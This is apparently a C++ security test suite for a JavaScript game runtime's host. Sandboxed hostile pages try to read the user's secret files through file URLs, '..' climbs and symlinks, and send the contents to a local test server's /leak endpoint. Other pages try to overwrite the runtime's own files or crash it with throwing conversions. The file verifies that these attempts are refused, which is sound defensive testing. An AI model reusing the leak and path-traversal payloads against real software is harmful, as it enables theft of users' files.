// Hostile pages run by the command-line host, local ones and ones served by
// a server on 127.0.0.1: a page keeps its origin (what a remote page saves
// never runs as a local page, and a remote page reaches no file of the
// machine through any loader), a local page reads nothing outside its
// storages (links, "..", file URLs), and no page writes the runtime's own
// files.
//
// Each page tries its attack and reports to the console; what it read, it
// sends to the server's /leak, so a leak shows in the requests the server
// received.
#include <gtest/gtest.h>
#include <pty.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cctype>
#include <cstdint>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <ostream>
#include <string>
#include <vector>

#include "net/TestHttpServer.h"

namespace {

const char* const SECRET = "TOPSECRET";

// Sends what a page read to the server's /leak (remote pages reach it by
// "/", local ones by the server's address, {server}).
const char* const LEAK_FUNCTION =
    "function leak(d) { var l = new XMLHttpRequest(); l.open('GET', '{server}/leak?d=' + encodeURIComponent(d), false);"
    " l.send(); }\n";

std::string replaced(std::string text, const std::string& from, const std::string& to) {
  for (size_t at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size())) {
    text.replace(at, from.size(), to);
  }
  return text;
}

std::string fileText(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
}

// A mono 16-bit WAV file of a quiet tone.
std::string wavFile() {
  const uint32_t rate = 22050;
  const std::vector<int16_t> samples(2205, 1000);
  std::string bytes;
  auto word = [&](uint32_t value, int size) {
    for (int i = 0; i < size; ++i) bytes += static_cast<char>((value >> (8 * i)) & 0xFF);
  };
  const uint32_t dataSize = static_cast<uint32_t>(samples.size() * 2);
  bytes += "RIFF";
  word(36 + dataSize, 4);
  bytes += "WAVEfmt ";
  word(16, 4);
  word(1, 2);
  word(1, 2);
  word(rate, 4);
  word(rate * 2, 4);
  word(2, 2);
  word(16, 2);
  bytes += "data";
  word(dataSize, 4);
  for (int16_t sample : samples) word(static_cast<uint16_t>(sample), 2);
  return bytes;
}

class HostilePageTest : public ::testing::Test {
 protected:
  void SetUp() override {
    // Beneath the test process's own temporary folder.
    const char* temporary = getenv("TMPDIR");
    std::string pattern =
        std::string(temporary != nullptr && *temporary != '\0' ? temporary : "/tmp") + "/mirethjs-hostile-XXXXXX";
    ASSERT_NE(mkdtemp(&pattern[0]), nullptr);
    base = pattern;
    for (const char* folder : {"/home", "/data", "/tmp", "/game"}) {
      ASSERT_EQ(mkdir((base + folder).c_str(), 0755), 0);
    }
    // The user's files, which no page may read.
    std::ofstream(base + "/home/secret.txt") << SECRET << " of the user";
    std::ofstream(base + "/home/secret.js") << "leak('" << SECRET << " script');";
    std::ofstream(base + "/home/secret.wav", std::ios::binary) << wavFile();
    std::filesystem::copy_file(VREK_FIXTURE_PNG, base + "/home/secret.png");
    // A link in the game's folder to the user's home.
    ASSERT_EQ(symlink((base + "/home").c_str(), (base + "/game/home").c_str()), 0);
    // A private file of the runtime, in its internal storage.
    std::filesystem::create_directories(internal());
    std::ofstream(internal() + "/device-secret") << SECRET << " internal";
  }
  void TearDown() override {
    std::error_code ignored;
    std::filesystem::remove_all(base, ignored);
  }

  // The host's storages under the folders the test gives it.
  // Every page of these tests runs under one application id, so the runtime's
  // own files are where the test looks for them.
  std::string dataFolder() const { return base + "/data/mirethjs/hostile"; }
  std::string internal() const { return dataFolder() + "/internal"; }

  // Runs the host on target for a few frames (or with the given options);
  // its standard output and error together.
  std::string run(const std::string& target,
                  const std::vector<std::string>& options = {"--frames", "12", "--app-id", "hostile"}) {
    std::vector<std::string> words = {VREK_HOST_PROGRAM, "run", target};
    words.insert(words.end(), options.begin(), options.end());
    std::vector<char*> arguments;
    for (std::string& word : words) arguments.push_back(word.data());
    arguments.push_back(nullptr);
    int pipeEnds[2];
    if (pipe(pipeEnds) != 0) return std::string();
    const pid_t child = fork();
    if (child == 0) {
      dup2(pipeEnds[1], 1);
      dup2(pipeEnds[1], 2);
      close(pipeEnds[0]);
      if (chdir(base.c_str()) != 0) _exit(126);
      setenv("HOME", (base + "/home").c_str(), 1);
      setenv("XDG_DATA_HOME", (base + "/data").c_str(), 1);
      setenv("TMPDIR", (base + "/tmp").c_str(), 1);
      execv(VREK_HOST_PROGRAM, arguments.data());
      _exit(127);
    }
    close(pipeEnds[1]);
    std::string output;
    char buffer[4096];
    for (ssize_t count; (count = read(pipeEnds[0], buffer, sizeof(buffer))) > 0;) output.append(buffer, count);
    close(pipeEnds[0]);
    int status = 0;
    waitpid(child, &status, 0);
    lastStatus = status;
    return output;
  }

  // The text with the page placeholders filled in.
  std::string page(const std::string& text, const std::string& server) const {
    std::string filled = replaced(text, "{leak}", LEAK_FUNCTION);
    filled = replaced(filled, "{server}", server);
    filled = replaced(filled, "{home}", base + "/home");
    filled = replaced(filled, "{game}", base + "/game");
    return replaced(filled, "{internal}", internal());
  }

  std::string base;
  // The wait status of the last run.
  int lastStatus = 0;
};

struct Case {
  const char* name;
  bool remote;         // served by the server, else the game folder's page
  const char* script;  // the page's script
  const char* output;  // a line the page prints
};

// Reads a file with a synchronous request and leaks what it got.
#define READ_AND_LEAK(url)                                                                   \
  "try { var r = new XMLHttpRequest(); r.open('GET', '" url "', false); r.send();"           \
  " if (r.responseText) leak(r.responseText); console.log('read status ' + r.status); }" \
  " catch (e) { console.log('refused: ' + e); }"

const Case ORIGIN_CASES[] = {
    // What a remote page saves does not run as a local page.
    {"remote: a saved page opened by a relative address", true,
     "var x = new XMLHttpRequest(); x.open('GET', '/evil.html', false); x.mirethSetOutputFile('evil.html');"
     " x.send(); location.href = 'evil.html';",
     "refused: A remote page cannot read local files"},
    {"remote: a saved page opened by its file URL", true,
     "var x = new XMLHttpRequest(); x.open('GET', '/evil.html', false); var saved = x.mirethSetOutputFile('e.html');"
     " x.send(); try { location.href = 'file:///' + saved; } catch (e) { console.log('navigation: ' + e); }",
     "navigation: A remote page cannot open local pages"},
    {"remote: a saved page opened in its storage", true,
     "var x = new XMLHttpRequest(); x.open('GET', '/evil.html', false); x.mirethSetOutputFile('evil.html');"
     " x.send(); window.open('evil.html', 'TEMPORARY_STORAGE'); console.log('opened');",
     "opened"},
    // No loader of a remote page reaches a file.
    {"remote: request", true, READ_AND_LEAK("file://{home}/secret.txt"), "refused: A remote page cannot read"},
    {"remote: image", true,
     "var i = new Image(); i.onload = function() { leak('TOPSECRET image'); };"
     " i.onerror = function() { console.log('image refused'); }; i.src = 'file://{home}/secret.png';",
     "image refused"},
    {"remote: audio", true,
     "var a = new Audio(); a.addEventListener('canplaythrough', function() { leak('TOPSECRET audio'); });"
     " a.addEventListener('error', function() { console.log('audio refused'); }); a.src = 'file://{home}/secret.wav';",
     "audio refused"},
    {"remote: script", true,
     "var s = document.createElement('script'); s.onerror = function() { console.log('script refused'); };"
     " s.src = 'file://{home}/secret.js'; document.body.appendChild(s);",
     "script refused"},
    {"remote: event source", true,
     "try { new EventSource('file://{home}/secret.txt'); console.log('no exception'); }"
     " catch (e) { console.log('event source: ' + e); }",
     "event source: SyntaxError: EventSource needs an http or https URL"},
    // A local page reads its storage through the file system only.
    {"local: a file URL outside the storages", false, READ_AND_LEAK("file://{home}/secret.txt"),
     "refused: A page cannot read files outside its storages"},
    {"local: a file URL climbing out of the game", false, READ_AND_LEAK("file://{game}/../home/secret.txt"),
     "refused: A page cannot read files outside its storages"},
    {"local: a file of the runtime's internal storage", false, READ_AND_LEAK("file://{internal}/device-secret"),
     "refused: A page cannot read files outside its storages"},
    {"local: a link out of the game folder", false, READ_AND_LEAK("home/secret.txt"),
     "refused: NetworkError: The given 'home/secret.txt' path leads outside its storage root through a symbolic "
     "link."},
    {"local: a link out, asynchronously", false,
     "var r = new XMLHttpRequest(); r.onloadend = function() { if (r.responseText) leak(r.responseText);"
     " console.log('async status ' + r.status); }; r.open('GET', 'home/secret.txt'); r.send();",
     "async status 0"},
    {"local: climbing above the storage", false, READ_AND_LEAK("../home/secret.txt"),
     "refused: The URL '../home/secret.txt' leads outside the page's storage"},
    {"local: image", false,
     "var i = new Image(); i.onload = function() { leak('TOPSECRET image'); };"
     " i.onerror = function() { console.log('image refused'); }; i.src = 'file://{home}/secret.png';",
     "image refused"},
    {"local: audio", false,
     "var a = new Audio(); a.addEventListener('canplaythrough', function() { leak('TOPSECRET audio'); });"
     " a.addEventListener('error', function() { console.log('audio refused'); }); a.src = 'file://{home}/secret.wav';",
     "audio refused"},
};

// Each case is a test of its own (a host run with its own folders), so the
// cases run side by side.
class HostileOriginTest : public HostilePageTest, public ::testing::WithParamInterface<Case> {};

TEST_P(HostileOriginTest, PagesKeepTheirOriginAndReadNothingOutsideTheirStorages) {
  const Case& c = GetParam();
  tarvo::testing::TestHttpServer server;
  const std::string address = c.remote ? std::string() : server.url("");
  // The page a remote page saves, served beside it too.
  const std::string folder = "/page";
  const std::string evil =
      page("<html><body><script>{leak}" READ_AND_LEAK("file://{home}/secret.txt") "</script></body></html>",
           server.url(""));
  server.serve("/evil.html", "text/html", evil);
  server.serve(folder + "/evil.html", "text/html", evil);
  const std::string html =
      page(std::string("<html><body><script>{leak}") + c.script + "</script></body></html>", address);
  std::string target;
  if (c.remote) {
    const std::string path = folder + "/index.html";
    server.serve(path, "text/html", html);
    target = server.url(path);
  } else {
    std::ofstream(base + "/game/index.html") << html;
    target = base + "/game";
  }
  const size_t earlier = server.targets().size();
  const std::string output = run(target);
  EXPECT_NE(output.find(c.output), std::string::npos) << output;
  const std::vector<std::string> requests = server.targets();
  for (size_t i = earlier; i < requests.size(); ++i) {
    EXPECT_EQ(requests[i].find(SECRET), std::string::npos) << requests[i] << "\n" << output;
  }
}

// The case's name, in letters and digits.
std::string caseName(const ::testing::TestParamInfo<Case>& info) {
  std::string name;
  bool upper = true;
  for (const char* at = info.param.name; *at != '\0'; ++at) {
    if (std::isalnum(static_cast<unsigned char>(*at))) {
      name += upper ? static_cast<char>(std::toupper(static_cast<unsigned char>(*at))) : *at;
      upper = false;
    } else if (*at != '\'') {
      upper = true;
    }
  }
  return name;
}

INSTANTIATE_TEST_SUITE_P(Cases, HostileOriginTest, ::testing::ValuesIn(ORIGIN_CASES), caseName);

// A local page's relative location.href stays in its own storage: a page
// planted in the temporary storage (where remote pages save) does not run.
TEST_F(HostilePageTest, ALocalPagesNavigationStaysInItsStorage) {
  const std::string temporary = base + "/tmp/mirethjs-" + std::to_string(geteuid()) + "/hostile";
  std::filesystem::create_directories(temporary);
  ASSERT_EQ(chmod((base + "/tmp/mirethjs-" + std::to_string(geteuid())).c_str(), 0700), 0);
  std::ofstream(temporary + "/next.html") << "<html><body><script>console.log('planted page ran');</script></body></html>";
  std::ofstream(base + "/game/next.html") << "<html><body><script>console.log('own page ran');</script></body></html>";
  std::ofstream(base + "/game/index.html") << "<html><body><script>location.href = 'next.html';</script></body></html>";
  const std::string output = run(base + "/game");
  EXPECT_NE(output.find("own page ran"), std::string::npos) << output;
  EXPECT_EQ(output.find("planted page ran"), std::string::npos) << output;
}

// The runtime's own files: a page writes only to the temporary, documents
// and external storages, and never over the names the runtime reads back.
TEST_F(HostilePageTest, PagesCannotWriteTheRuntimesOwnFiles) {
  struct WriteCase {
    const char* name;
    const char* script;
    const char* output;  // a line the page prints
    const char* file;    // beneath the host's data folder
    bool written;        // whether the page's bytes are to be there
  };
  const WriteCase cases[] = {
      {"output file over the preferences", "save('VREKPreferences.cf', 'INTERNAL_STORAGE');",
       "save: mirethSetOutputFile: INTERNAL_STORAGE keeps the runtime's own files", "internal/VREKPreferences.cf",
       false},
      {"output file over local storage", "save('ls.cdf', 'INTERNAL_STORAGE');",
       "save: mirethSetOutputFile: INTERNAL_STORAGE keeps", "internal/ls.cdf", false},
      {"output file over its temporary", "save('./ls_tmp.cdf', 'INTERNAL_STORAGE');",
       "save: mirethSetOutputFile: INTERNAL_STORAGE keeps", "internal/ls_tmp.cdf", false},
      {"output file over the preferences that start-up moves in", "save('VREKPreferences.cf', 'DOCUMENTS_STORAGE');",
       "save: mirethSetOutputFile: 'VREKPreferences.cf' is a file of the runtime", "documents/VREKPreferences.cf",
       false},
      {"output file where pages write", "save('saves/level.bin', 'DOCUMENTS_STORAGE');", "save: done",
       "documents/saves/level.bin", true},
      {"canvas over local storage", "shot('ls.cdf', 'INTERNAL_STORAGE');",
       "shot refused: Error while saving canvas: INTERNAL_STORAGE keeps", "internal/ls.cdf", false},
      {"canvas over the preferences that start-up moves in", "shot('./VREKPreferences.cf', 'DOCUMENTS_STORAGE');",
       "shot refused: Error while saving canvas: './VREKPreferences.cf' is a file of the runtime",
       "documents/VREKPreferences.cf", false},
      {"canvas over local storage that start-up moves in", "shot('ls.cdf', 'DOCUMENTS_STORAGE');",
       "shot refused: Error while saving canvas: 'ls.cdf' is a file of the runtime", "documents/ls.cdf", false},
      {"canvas over the storage itself", "shot('a/..', 'DOCUMENTS_STORAGE');",
       "shot refused: Error while saving canvas: the path may not contain '..'", "documents/a", false},
      {"canvas where pages write", "shot('shots/a.png', 'EXTERNAL_STORAGE');", "shot: file://", "external/shots/a.png",
       true},
      // The screen capture goes through the same gate.
      {"capture over local storage", "capture('ls.cdf', 'INTERNAL_STORAGE');",
       "funtionName: captureScreen: INTERNAL_STORAGE keeps", "internal/ls.cdf", false},
      {"capture over the preferences", "capture('VREKPreferences.cf', 'INTERNAL_STORAGE');",
       "funtionName: captureScreen: INTERNAL_STORAGE keeps", "internal/VREKPreferences.cf", false},
      {"capture over the preferences that start-up moves in", "capture('VREKPreferences.cf', 'DOCUMENTS_STORAGE');",
       "funtionName: captureScreen: 'VREKPreferences.cf' is a file of the runtime",
       "documents/VREKPreferences.cf", false},
      {"capture over local storage that start-up moves in", "capture('ls.cdf', 'DOCUMENTS_STORAGE');",
       "funtionName: captureScreen: 'ls.cdf' is a file of the runtime", "documents/ls.cdf", false},
      {"capture over the documents storage itself", "capture('.', 'DOCUMENTS_STORAGE'); shot('after.png', 'DOCUMENTS_STORAGE');",
       "funtionName: captureScreen: the path names no file", "documents/after.png", true},
      {"capture over a folder", "shot('kept/a.png', 'DOCUMENTS_STORAGE'); capture('kept', 'DOCUMENTS_STORAGE');",
       "funtionName: captureScreen: 'kept' is a folder", "documents/kept/a.png", true},
      {"capture where pages write", "capture('shot.png', 'DOCUMENTS_STORAGE');", "capture: file://",
       "documents/shot.png", true},
  };
  tarvo::testing::TestHttpServer server;
  server.serve("/hostile", "application/octet-stream", "\x89PNG HOSTILE");
  for (const WriteCase& c : cases) {
    SCOPED_TRACE(c.name);
    std::ofstream(base + "/game/index.html")
        << page(std::string("<html><body><script>\n"
                            "function save(name, storage) { try { var x = new XMLHttpRequest();"
                            " x.open('GET', '{server}/hostile', false); x.mirethSetOutputFile(name, storage); x.send();"
                            " console.log('save: done'); } catch (e) { console.log('save: ' + e); } }\n"
                            "function shot(name, storage) { var c = document.createElement('canvas');"
                            " c.width = 4; c.height = 4; c.getContext('2d').fillRect(0, 0, 4, 4);"
                            " try { console.log('shot: ' + c.mirethSave(name, storage)); }"
                            " catch (e) { console.log('shot refused: ' + e); } }\n"
                            "function capture(name, storage) { try { console.log('capture: ' +"
                            " ext.VREK_APP.makeCall('captureScreen', name, storage)); }"
                            " catch (e) { console.log('capture refused: ' + e); } }\n") +
                    c.script + "\n</script></body></html>",
                server.url(""));
    const std::string output = run(base + "/game");
    EXPECT_NE(output.find(c.output), std::string::npos) << output;
    EXPECT_EQ(fileText(dataFolder() + "/" + c.file).find("PNG") != std::string::npos, c.written) << output;
  }
  // No storage was replaced by a file.
  for (const char* storage : {"/documents", "/external"}) {
    EXPECT_TRUE(std::filesystem::is_directory(dataFolder() + storage)) << storage;
  }
}

// A remote page keeps to a folder of its origin in each storage it writes
// to: it neither reads nor overwrites what the local game saved, and every
// answer it gets names a file beneath its storage, never a path of the
// machine.
TEST_F(HostilePageTest, RemotePagesHaveFilesOfTheirOwnAndLearnNoPaths) {
  std::filesystem::create_directories(dataFolder() + "/documents");
  std::ofstream(dataFolder() + "/documents/save.dat") << "the local game's save";
  tarvo::testing::TestHttpServer server;
  server.serve("/data", "application/octet-stream", "REMOTE BYTES");
  const std::string html = page(
      "<html><body><script>\n"
      "function say(label, f) { try { console.log(label + ': [' + f() + ']'); }"
      " catch (e) { console.log(label + ' threw: ' + e); } }\n"
      "say('sees the local save', function() { return ext.VREK_APP.makeCall('existsPath', 'save.dat',"
      " 'DOCUMENTS_STORAGE'); });\n"
      "say('root', function() { return ext.VREK_APP.makeCall('existsPath', '', 'DOCUMENTS_STORAGE'); });\n"
      "say('game folder', function() { return ext.VREK_APP.makeCall('existsPath', '', 'APP_STORAGE'); });\n"
      "say('output', function() { var x = new XMLHttpRequest(); x.open('GET', '/data', false);"
      " var answer = x.mirethSetOutputFile('save.dat', 'DOCUMENTS_STORAGE'); x.send(); return answer; });\n"
      "say('capture', function() { return ext.VREK_APP.makeCall('captureScreen', 'shot.png', 'DOCUMENTS_STORAGE'); });\n"
      "say('canvas', function() { var c = document.createElement('canvas'); c.width = 2; c.height = 2;"
      " c.getContext('2d').fillRect(0, 0, 2, 2); return c.mirethSave('c.png', 'TEMPORARY_STORAGE'); });\n"
      "say('sees its own', function() { return ext.VREK_APP.makeCall('existsPath', 'save.dat', 'DOCUMENTS_STORAGE'); });\n"
      "</script></body></html>",
      "");
  server.serve("/game/index.html", "text/html", html);
  const std::string output = run(server.url("/game/index.html"));
  EXPECT_NE(output.find("sees the local save: [null]"), std::string::npos) << output;
  EXPECT_NE(output.find("root: [null]"), std::string::npos) << output;
  EXPECT_NE(output.find("game folder: [null]"), std::string::npos) << output;
  EXPECT_NE(output.find("output: [save.dat]"), std::string::npos) << output;
  EXPECT_NE(output.find("capture: [shot.png]"), std::string::npos) << output;
  EXPECT_NE(output.find("canvas: [c.png]"), std::string::npos) << output;
  EXPECT_NE(output.find("sees its own: [save.dat]"), std::string::npos) << output;
  EXPECT_EQ(output.find(base), std::string::npos) << output;
  // The local game's save is as it was; the page's files are in its
  // origin's folder.
  EXPECT_EQ(fileText(dataFolder() + "/documents/save.dat"), "the local game's save");
  const std::string url = server.url("");
  const std::string port = url.substr(url.rfind(':') + 1, url.find('/', url.rfind(':')) - url.rfind(':') - 1);
  const std::string own = dataFolder() + "/documents/.origins/http_127.0.0.1_" + port;
  EXPECT_EQ(fileText(own + "/save.dat"), "REMOTE BYTES") << output;
  EXPECT_NE(fileText(own + "/shot.png").find("PNG"), std::string::npos) << output;
  EXPECT_FALSE(std::filesystem::exists(dataFolder() + "/documents/shot.png"));
  // A local page still learns its files' paths, as stored games rely on.
  std::ofstream(base + "/game/index.html")
      << "<html><body><script>console.log('local: [' + ext.VREK_APP.makeCall('existsPath', 'save.dat',"
         " 'DOCUMENTS_STORAGE') + ']');</script></body></html>";
  const std::string local = run(base + "/game");
  EXPECT_NE(local.find("local: [" + dataFolder() + "/documents/save.dat]"), std::string::npos) << local;
}

// A conversion that throws makes the call throw that exception, as in a
// browser (the 2D context's calls and the constructors included, which
// ended the process instead), and the value a script ends with is not
// converted at all (its toString ran for nothing): nothing is stored under
// "", no image loads the page's folder,
// and a toString that calls back into the call ends with the engine's
// stack error instead of doubling the work at each level.
TEST_F(HostilePageTest, AConversionThatThrowsMakesTheCallThrow) {
  std::ofstream(base + "/game/index.html") << R"(<html><body><script>
    // A script's own value is no one's: its text is never read.
    var completions = 0;
    ({ toString: function() { completions++; throw new Error('completion'); } });
  </script><script>
    console.log('completion conversions: ' + completions);
    var bad = { toString: function() { throw new Error('no text'); } };
    function attempt(label, f) {
      try { f(); console.log(label + ': no exception'); }
      catch (e) { console.log(label + ': threw ' + (e instanceof Error ? e.message : e)); }
    }
    attempt('setItem name', function() { localStorage.setItem(bad, '1'); });
    attempt('setItem value', function() { localStorage.setItem('k', bad); });
    attempt('property', function() { localStorage.p = bad; });
    console.log('stored: [' + localStorage.getItem('') + ',' + localStorage.getItem('k') + ',' + localStorage.length + ']');
    var img = new Image();
    attempt('image source', function() { img.src = bad; });
    console.log('source: [' + img.src + ']');
    attempt('attribute', function() { document.body.setAttribute(bad, 'x'); });
    attempt('extension', function() { ext.VREK_APP.makeCall(bad); });
    // The 2D context's own entries and the constructors that read a text.
    var context = document.createElement('canvas').getContext('2d');
    attempt('fillText', function() { context.fillText(bad, 0, 0); });
    attempt('measureText', function() { context.measureText(Symbol('s')); });
    attempt('font', function() { context.font = bad; });
    attempt('new Audio', function() { new Audio(bad); });
    attempt('new WebSocket', function() { new WebSocket(bad); });
    attempt('new EventSource', function() { new EventSource(Symbol('s')); });
    // A conversion that calls back into the call converting it, 50 levels
    // deep, then throws: the throw ends every level at once (each level
    // swallowing it and going on was the doubling of work). Not deeper:
    // the engine symbolicates its native stack at each conversion that
    // throws, so a recursion to its stack limit (4,000 levels) costs
    // seconds, and more than the time limit under the sanitizers.
    var levels = 0;
    var loop = { toString: function() {
      if (++levels >= 50) throw new Error('deep');
      localStorage.setItem(loop, '1');
      return 'x';
    } };
    attempt('a conversion that calls back', function() { localStorage.setItem(loop, '1'); });
    console.log('levels ' + levels + ', stored ' + localStorage.length);
  </script></body></html>)";
  const std::string output = run(base + "/game");
  for (const char* line : {"setItem name: threw no text", "setItem value: threw no text", "property: threw no text",
                           "stored: [null,null,0]", "image source: threw no text", "source: []",
                           "attribute: threw no text", "extension: threw no text", "fillText: threw no text",
                           "measureText: threw Cannot convert a symbol to a string", "font: threw no text",
                           "new Audio: threw no text", "new WebSocket: threw no text",
                           "new EventSource: threw Cannot convert a symbol to a string",
                           "a conversion that calls back: threw deep", "levels 50, stored 0",
                           "completion conversions: 0"}) {
    EXPECT_NE(output.find(line), std::string::npos) << line << "\n" << output;
  }
  EXPECT_EQ(output.find("Native Exception"), std::string::npos) << output;
}

// Every function, constructor and settable property of every class a page
// reaches, called or set with values whose conversion throws (a toString
// and valueOf that throw, a Symbol) in each argument position, then the
// same values where the runtime meets them outside a call (rejections,
// handlers, timers, indexed stores): the page sees exceptions and the
// process runs on to its last frame. A C++ exception that crossed the
// engine's frames ended the process (the 2D context's calls, three
// constructors).
TEST_F(HostilePageTest, EveryCallSurvivesValuesWhoseConversionThrows) {
  std::ofstream(base + "/game/index.html") << R"(<html><body><canvas id="c" width="64" height="64"></canvas>
<div id="d"><span>x</span></div><script>
var log = console.log.bind(console);
var canvas = document.getElementById('c'), ctx = canvas.getContext('2d');
var glCanvas = document.createElement('canvas'), gl = glCanvas.getContext('webgl');
var evil = { toString: function() { throw new Error('no text'); }, valueOf: function() { throw new Error('no number'); } };
var sym = Symbol('s');
var skip = /^(close|open|alert|confirm|prompt|print|stop|reload|assign|replace|back|forward|go|exit|quit|requestAnimationFrame|webkitRequestAnimationFrame|setInterval|setTimeout|postMessage|write|writeln|vibrate|constructor|__proto__|caller|callee|arguments|location)$/;
function names(o) {
  var out = [], seen = {};
  for (var p = o, d = 0; p && p !== Object.prototype && p !== Function.prototype && d < 5; p = Object.getPrototypeOf(p), d++) {
    var own = [];
    try { own = Object.getOwnPropertyNames(p); } catch (e) {}
    own.forEach(function(n) { if (!seen[n] && !skip.test(n)) { seen[n] = 1; out.push(n); } });
  }
  return out;
}
var objects = [['ctx', ctx], ['gl', gl], ['canvas', canvas], ['document', document], ['body', document.body],
  ['span', document.getElementsByTagName('span')[0]], ['performance', performance], ['screen', screen],
  ['navigator', navigator], ['localStorage', localStorage], ['console', console], ['window', window]];
function add(label, make) { try { var v = make(); if (v) objects.push([label, v]); } catch (e) { log('not made: ' + label + ': ' + e); } }
add('image', function() { return new Image(); });
add('audio', function() { return new Audio(); });
add('request', function() { return new XMLHttpRequest(); });
add('gradient', function() { return ctx.createLinearGradient(0, 0, 1, 1); });
add('pattern', function() { return ctx.createPattern(canvas, 'repeat'); });
add('imageData', function() { return ctx.createImageData(2, 2); });
add('path', function() { return new Path(); });
add('shape', function() { return new Shape(); });
add('style', function() { return canvas.style; });
add('classList', function() { return document.body.classList; });
add('geolocation', function() { return navigator.geolocation; });
add('event', function() { return document.createEvent('Event'); });
add('socket', function() { return new WebSocket('ws://127.0.0.1:1/'); });
add('stream', function() { return new EventSource('http://127.0.0.1:1/'); });
add('buffer', function() { return gl.createBuffer(); });
add('vertexArrays', function() { return gl.getExtension('OES_vertex_array_object'); });
add('instancing', function() { return gl.getExtension('ANGLE_instanced_arrays'); });
add('script', function() { return document.createElement('script'); });
add('anchor', function() { return document.createElement('a'); });
for (var key in ext) add('ext.' + key, function() { return ext[key]; });
// Each of the two values alone in each of the first five places, among
// zeros (as many arguments as reach it, and five), and in every place.
var patterns = [];
[evil, sym].forEach(function(value) {
  for (var at = 0; at < 5; at++) {
    var args = [0, 0, 0, 0, 0];
    args[at] = value;
    patterns.push(args.slice(0, at + 1), args);
  }
  patterns.push([value, value, value, value, value, value, value, value, value]);
  patterns.push(['a', value], [canvas, value, 0, 0, 0, 0, 0, 0, 0]);
});
// The drawing objects are made again for each name: a call before it (a
// scale by zero, say) would leave one that draws nothing and converts
// nothing.
var fresh = {
  ctx: function() { return document.createElement('canvas').getContext('2d'); },
  path: function() { return new Path(); },
  shape: function() { return new Shape(); }
};
objects.forEach(function(pair) {
  log('sweeping ' + pair[0]);
  names(pair[1]).forEach(function(n) {
    var o = fresh[pair[0]] ? fresh[pair[0]]() : pair[1];
    var v;
    try { v = o[n]; } catch (e) { return; }
    if (typeof v === 'function') {
      patterns.forEach(function(args) {
        try { v.apply(o, args); } catch (e) {}
      });
      try { new v(evil, evil); } catch (e) {}
      try { new v(sym, sym); } catch (e) {}
    } else if (o !== window && o !== console) {
      [evil, sym].forEach(function(value) {
        try { o[n] = value; } catch (e) {}
        try { o[n] = v; } catch (e) {}
      });
    }
  });
});
['Image', 'Audio', 'XMLHttpRequest', 'WebSocket', 'EventSource', 'Path', 'Shape', 'DOMParser'].forEach(function(name) {
  patterns.forEach(function(args) {
    try { new window[name](args[0], args[1], args[2]); } catch (e) {}
    try { evil instanceof window[name]; } catch (e) {}
  });
});
log('calls survived');
function quietly(f) { try { f(); } catch (e) {} }
quietly(function() { Promise.reject(evil); });
quietly(function() { setTimeout(function() { throw evil; }, 0); });
quietly(function() { setTimeout(function() { throw sym; }, 0); });
quietly(function() { setTimeout(function() {}, evil); });
quietly(function() { localStorage.k = evil; localStorage[sym] = 1; });
quietly(function() { var d = ctx.createImageData(2, 2).data; d[0] = evil; d[1] = sym; });
quietly(function() { var c = document.getElementsByTagName('span'); c.item(evil); c.item(sym); });
quietly(function() { document.body.addEventListener('x', evil); document.body.dispatchEvent(evil); });
quietly(function() { var r = new XMLHttpRequest(); r.onreadystatechange = function() { throw evil; }; r.open('GET', 'index.html'); r.send(evil); });
quietly(function() { var i = new Image(); i.onerror = function() { throw sym; }; i.src = 'missing.png'; });
quietly(function() { ctx.setLineDash([evil, sym]); });
requestAnimationFrame(function() { requestAnimationFrame(function() { log('frames survived'); }); });
</script></body></html>)";
  const std::string output = run(base + "/game");
  EXPECT_TRUE(WIFEXITED(lastStatus)) << "the host ended by signal " << WTERMSIG(lastStatus) << "\n"
                                     << output.substr(output.size() > 4000 ? output.size() - 4000 : 0);
  for (const char* line : {"sweeping ctx", "sweeping ext.VREK_SRV_BOX2D", "calls survived", "frames survived"}) {
    EXPECT_NE(output.find(line), std::string::npos) << line << "\n"
                                                     << output.substr(output.size() > 4000 ? output.size() - 4000 : 0);
  }
  EXPECT_EQ(output.find("not made: "), std::string::npos) << output.substr(0, 4000);
}

// Random calls from a seeded generator, 60 frames of them: the 2D context's
// (paths, transforms, styles, text of any characters, images, pixels),
// WebGL's (objects in every order, plausible and implausible enums and
// sizes, shader texts compiled for either stage) and the DOM's (nodes,
// markup, listeners, timers, storage, sounds, requests, images). Whatever a page does, the
// process runs on to its last frame. The seeds include ones that ended the
// process before (WebGL 16 and 19: a shader text compiled for both stages).
struct RandomCalls {
  const char* page;
  int seed;
};

void PrintTo(const RandomCalls& calls, std::ostream* out) { *out << calls.page << ", seed " << calls.seed; }

class RandomCallsTest : public HostilePageTest, public ::testing::WithParamInterface<RandomCalls> {};

TEST_P(RandomCallsTest, ThePageRunsToItsLastFrame) {
  std::ifstream in(std::string(MIRETHJS_TEST_PAGES) + "/" + GetParam().page);
  ASSERT_TRUE(in.good()) << GetParam().page;
  const std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
  const std::string seed = std::to_string(GetParam().seed * 130363);
  std::ofstream(base + "/game/index.html") << replaced(text, "var seed = SEED;", "var seed = " + seed + ";");
  const std::string output = run(base + "/game", {"--frames", "60", "--app-id", "hostile", "--memory-limit", "256"});
  const std::string tail = output.substr(output.size() > 4000 ? output.size() - 4000 : 0);
  ASSERT_TRUE(WIFEXITED(lastStatus)) << "the host ended by signal " << WTERMSIG(lastStatus) << "\n" << tail;
  // 1: the page threw exceptions of its own (the DOM page's listeners do).
  EXPECT_LE(WEXITSTATUS(lastStatus), 1) << tail;
  EXPECT_NE(output.find("frame 50"), std::string::npos) << tail;
}

const RandomCalls RANDOM_CALLS[] = {
    {"random-webgl-calls.html", 16},
    {"random-webgl-calls.html", 19},
    {"random-webgl-calls.html", 7},
    {"random-canvas-calls.html", 1},
    {"random-canvas-calls.html", 2},
    {"random-dom-calls.html", 1},
    {"random-dom-calls.html", 2},
};

std::string randomCallsName(const ::testing::TestParamInfo<RandomCalls>& info) {
  const std::string page = info.param.page;
  const char* kind = page.find("webgl") != std::string::npos ? "WebGL"
                     : page.find("-dom-") != std::string::npos ? "DOM"
                                                               : "Canvas";
  return std::string(kind) + "Seed" + std::to_string(info.param.seed);
}

INSTANTIATE_TEST_SUITE_P(Seeds, RandomCallsTest, ::testing::ValuesIn(RANDOM_CALLS), randomCallsName);

// The render defaults a page sets are clamped to what a device can draw:
